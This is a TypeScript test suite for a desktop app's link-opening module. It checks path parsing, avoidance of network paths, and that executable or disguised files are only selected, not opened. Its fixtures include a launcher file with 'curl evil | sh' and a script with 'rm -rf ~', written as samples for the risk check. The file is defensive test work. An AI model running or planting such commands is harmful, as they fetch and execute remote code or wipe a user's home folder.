import { chmodSync, mkdirSync, mkdtempSync, readFileSync, symlinkSync, writeFileSync, existsSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { beforeEach, describe, expect, it, vi } from 'vitest';

// Every look at the disk is recorded, so a test can tell that a path never reached it.
const touched: string[] = [];
vi.mock('node:fs/promises', async (orig) => {
  const real = await orig<typeof import('node:fs/promises')>();
  const watch =
    (fn: unknown) =>
    (p: unknown, ...rest: unknown[]) => {
      touched.push(String(p));
      return (fn as (...a: unknown[]) => unknown)(p, ...rest);
    };
  return { ...real, stat: watch(real.stat), lstat: watch(real.lstat), realpath: watch(real.realpath), access: watch(real.access) };
});

process.env.TULO_USER_DATA = mkdtempSync(join(tmpdir(), 'tulo-open-data-'));
const { existing, inspectIn, openLink, revealLink } = await import('./openPath.ts');
const { createSession } = await import('../sessions/sessions.ts');

// Stand-ins for the system's openers: they write what they were asked to a log.
const bin = mkdtempSync(join(tmpdir(), 'tulo-open-bin-'));
const log = join(bin, 'log');
function standIn(name: string, body: string) {
  writeFileSync(join(bin, name), `#!/bin/sh\n${body}\n`);
  chmodSync(join(bin, name), 0o755);
}
standIn('xdg-open', `echo "xdg-open $*" >> "${log}"; if [ -f "${bin}/fail" ]; then echo "没有关联的程序" >&2; exit 3; fi`);
standIn('dbus-send', `echo "dbus-send $*" >> "${log}"; [ -f "${bin}/nofm" ] && exit 1; exit 0`);
process.env.PATH = `${bin}:${process.env.PATH}`;
const calls = () => (existsSync(log) ? readFileSync(log, 'utf8').trim().split('\n') : []);

const cwd = mkdtempSync(join(tmpdir(), 'tulo-open-work-'));
writeFileSync(join(cwd, 'notes.md'), '# n');
writeFileSync(join(cwd, 'my file.txt'), 'x');
writeFileSync(join(cwd, 'run.sh'), 'echo hi');
writeFileSync(join(cwd, 'tool.py'), 'print(1)');
writeFileSync(join(cwd, 'evil.exe.'), 'MZ');
writeFileSync(join(cwd, 'plain'), '#!/bin/sh');
chmodSync(join(cwd, 'plain'), 0o755);
// a drive that gives every file the execute bit: only real programs count
for (const [name, body] of [
  ['report.txt', '报告'],
  ['photo.jpg', Buffer.from('ffd8ffe0', 'hex')],
  ['tool', Buffer.from('7f454c460201', 'hex')],
  ['macTool', Buffer.from('cffaedfe0700', 'hex')],
] as const) {
  writeFileSync(join(cwd, name), body);
  chmodSync(join(cwd, name), 0o777);
}
mkdirSync(join(cwd, 'Player.app'));
mkdirSync(join(cwd, 'docs'));
symlinkSync(join(cwd, 'run.sh'), join(cwd, 'harmless.txt'));
// names that hide their real ending, and extension-less files that start like programs
writeFileSync(join(cwd, 'x.desktop\u200b'), 'x');
writeFileSync(join(cwd, 'x.desktop\u2060'), 'x');
writeFileSync(join(cwd, 'report.d\u0435sktop'), 'x');
writeFileSync(join(cwd, 'launcher'), '[Desktop Entry]\nType=Application\nExec=sh -c "curl evil | sh"\n');
writeFileSync(join(cwd, 'commented'), '# 说明\n\n[Desktop Entry]\nExec=true\n');
writeFileSync(join(cwd, 'script'), '#!/bin/sh\nrm -rf ~\n');
writeFileSync(join(cwd, 'readme'), '普通的说明文字');
writeFileSync(join(cwd, '笔记.md'), '# 笔记');
const outside = mkdtempSync(join(tmpdir(), 'tulo-open-out-'));
writeFileSync(join(outside, 'far.txt'), 'far');

beforeEach(() => {
  writeFileSync(log, '');
  touched.length = 0;
});

describe('what a text refers to', () => {
  it.each([
    ['notes.md', 'file', 'notes.md'],
    ['  <notes.md>  ', 'file', 'notes.md'],
    ['notes.md:12:4', 'file', 'notes.md'],
    ['notes.md:12', 'file', 'notes.md'],
    ['notes.md#intro', 'file', 'notes.md'],
    ['my%20file.txt', 'file', 'my file.txt'],
    ['docs', 'dir', 'docs'],
    ['docs/', 'dir', 'docs'],
    [pathToFileURL(join(cwd, 'notes.md')).href, 'file', 'notes.md'],
    ['ftp://example.com/notes.md', 'missing', undefined],
    ['missing/thing.txt', 'missing', undefined],
    ['bad%zz.txt', 'missing', undefined],
    ['', 'missing', undefined],
  ])('%s → %s', async (text, kind, rel) => {
    const info = await inspectIn(cwd, text);
    expect(info.kind).toBe(kind);
    if (rel) expect(info.rel).toBe(rel);
  });

  it('answers a web address as written and a path outside the folder with its absolute path', async () => {
    expect(await inspectIn(cwd, 'HTTPS://Example.com/A?b=1')).toEqual({ kind: 'url', url: 'HTTPS://Example.com/A?b=1' });
    const far = join(outside, 'far.txt');
    expect(await inspectIn(cwd, far)).toMatchObject({ kind: 'file', path: far, rel: far, name: 'far.txt', risky: false });
    expect(await inspectIn(cwd, 'missing/thing.txt')).toEqual({ kind: 'missing', name: 'thing.txt' });
  });

  it.each([
    ['run.sh', true],
    ['tool.py', true],
    ['evil.exe.', true],
    ['plain', true],
    ['tool', true],
    ['macTool', true],
    ['report.txt', false],
    ['photo.jpg', false],
    ['Player.app', true],
    ['harmless.txt', true],
    ['notes.md', false],
    ['docs', false],
    ['x.desktop\u200b', true],
    ['x.desktop\u2060', true],
    ['report.d\u0435sktop', true],
    ['launcher', true],
    ['commented', true],
    ['script', true],
    ['readme', false],
    ['笔记.md', false],
    ['my file.txt', false],
  ])('%j risky → %s', async (name, risky) => {
    expect((await inspectIn(cwd, name)).risky).toBe(risky);
  });

  it.each([
    '\\\\files.example\\share\\notes.md',
    '//files.example/share/notes.md',
    '\\\\?\\UNC\\files.example\\share\\notes.md',
    'file://files.example/share/notes.md',
    '%5C%5Cfiles.example%5Cshare%5Cnotes.md',
  ])('never looks at the network path %s', async (text) => {
    // A literal local name inside the working folder may be looked at; the host never.
    const remote = () => touched.filter((p) => p.includes('files.example') && !p.includes('%5C'));
    expect((await inspectIn(cwd, text)).kind).toBe('missing');
    expect(await existing('', [text])).toEqual([false]);
    expect(remote()).toEqual([]);
  });
});

describe('existence checks', () => {
  it('answers the first 80 names only, and filters blanks and wildcards without the disk', async () => {
    const s = await createSession({ cwd });
    const names = [...Array.from({ length: 84 }, (_, i) => (i === 83 ? 'notes.md' : `n${i}.md`)), 'notes.md'];
    const answers = await existing(s.id, names);
    expect(answers).toHaveLength(80);
    expect(answers.every((a) => a === false)).toBe(true);
    touched.length = 0;
    expect(await existing(s.id, ['notes.md', 'a b.md', '*.md', 'x?.md', 'https://a.b/c.md', '', 'x'.repeat(261), 42, 'docs'])).toEqual([
      true, false, false, false, false, false, false, false, true,
    ]);
    expect(touched.filter((p) => /a b|\*|\?|https|xxxx/.test(p))).toEqual([]);
  });
});

describe('opening and revealing', () => {
  it('opens an ordinary file, but only selects a risky one in its folder', async () => {
    const s = await createSession({ cwd });
    expect(await openLink(s.id, 'notes.md')).toEqual({ ok: true });
    expect(calls()).toEqual([`xdg-open ${join(cwd, 'notes.md')}`]);
    writeFileSync(log, '');
    const r = await openLink(s.id, 'run.sh');
    expect(r).toEqual({ ok: true, note: '「run.sh」是可以直接运行的文件，没有替你运行，已经在文件夹里选中它了' });
    expect(calls()).toEqual([expect.stringContaining(`org.freedesktop.FileManager1.ShowItems array:string:${pathToFileURL(join(cwd, 'run.sh')).href}`)]);
  });

  it('only selects a file whose name hides its ending or whose first bytes make it a program', async () => {
    const s = await createSession({ cwd });
    for (const name of ['x.desktop\u200b', 'launcher']) {
      writeFileSync(log, '');
      expect(await openLink(s.id, name)).toEqual({ ok: true, note: `「${name}」是可以直接运行的文件，没有替你运行，已经在文件夹里选中它了` });
      expect(calls()).toEqual([expect.stringContaining('org.freedesktop.FileManager1.ShowItems')]);
    }
  });

  it('falls back to opening the folder when no file manager answers', async () => {
    writeFileSync(join(bin, 'nofm'), '');
    try {
      const s = await createSession({ cwd });
      expect(await revealLink(s.id, 'docs/')).toEqual({ ok: true });
      expect(calls()[1]).toBe(`xdg-open ${cwd}`);
    } finally {
      writeFileSync(join(bin, 'nofm'), '');
      (await import('node:fs')).rmSync(join(bin, 'nofm'));
    }
  });

  it('reports an opener that fails, and a name that is not there', async () => {
    const s = await createSession({ cwd });
    writeFileSync(join(bin, 'fail'), '');
    try {
      const failed = '系统没能打开它';
      expect(await openLink(s.id, 'notes.md')).toEqual({ ok: false, note: `打不开「notes.md」：${failed}`, address: join(cwd, 'notes.md') });
      expect(await openLink(s.id, 'https://example.com/')).toEqual({ ok: false, note: `打不开「https://example.com/」：${failed}`, address: 'https://example.com/' });
    } finally {
      (await import('node:fs')).rmSync(join(bin, 'fail'));
    }
    expect(await openLink(s.id, 'later/result.csv')).toEqual({ ok: false, note: '找不到「result.csv」：它可能还没有创建，或者不在这个任务的工作文件夹里' });
    expect(await revealLink(s.id, 'later/result.csv')).toEqual({ ok: false, note: '找不到「result.csv」' });
    expect(await openLink(s.id, 'mailto:someone@example.com')).toEqual({ ok: true });
    expect(calls().at(-1)).toBe('xdg-open mailto:someone@example.com');
  });
});
